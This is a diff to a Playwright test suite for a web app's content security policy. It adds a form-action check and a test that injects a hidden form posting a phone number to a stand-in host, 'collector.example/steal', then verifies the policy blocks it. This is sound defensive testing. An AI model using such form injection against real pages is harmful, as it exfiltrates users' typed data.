@@ -66,6 +66,7 @@ test.describe('content security policy', () => {
     expect(policy).toContain(`script-src 'self' ${DEMO_API}/fb/;`);
     expect(policy).toContain(`img-src 'self' data: blob: ${DEMO_API}/files/;`);
     expect(policy).toMatch(/connect-src 'self' [^;]*localhost:3999/);
+    expect(policy).toContain("form-action 'self'");
     expect(policy).not.toContain('unsafe-eval');
   });
 
@@ -101,6 +102,26 @@ for (const build of [
     });
     expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
     await expect.poll(violations).toContainEqual(expect.objectContaining({ directive: expect.stringMatching(/^script-src/), blocked: 'inline' }));
+  });
+
+  test(`the ${build.name} sends no form to another site`, async ({ page }) => {
+    const asked = await standInForShopHosts(page);
+    const violations = await watchViolations(page);
+    await page.goto(build.start);
+    await waitForShell(page);
+    const start = page.url();
+    // What an injected form would do with a shopper's typing: post it elsewhere.
+    await page.evaluate(() => {
+      const form = document.createElement('form');
+      form.method = 'post';
+      form.action = 'https://collector.example/steal';
+      form.innerHTML = '<input type="hidden" name="phone" value="01712345678">';
+      document.body.appendChild(form);
+      form.submit();
+    });
+    await expect.poll(violations).toContainEqual({ directive: 'form-action', blocked: expect.stringMatching(/^https:\/\/collector\.example/) });
+    expect(page.url()).toBe(start);
+    expect(asked.elsewhere).toEqual([]);
   });
 }
 
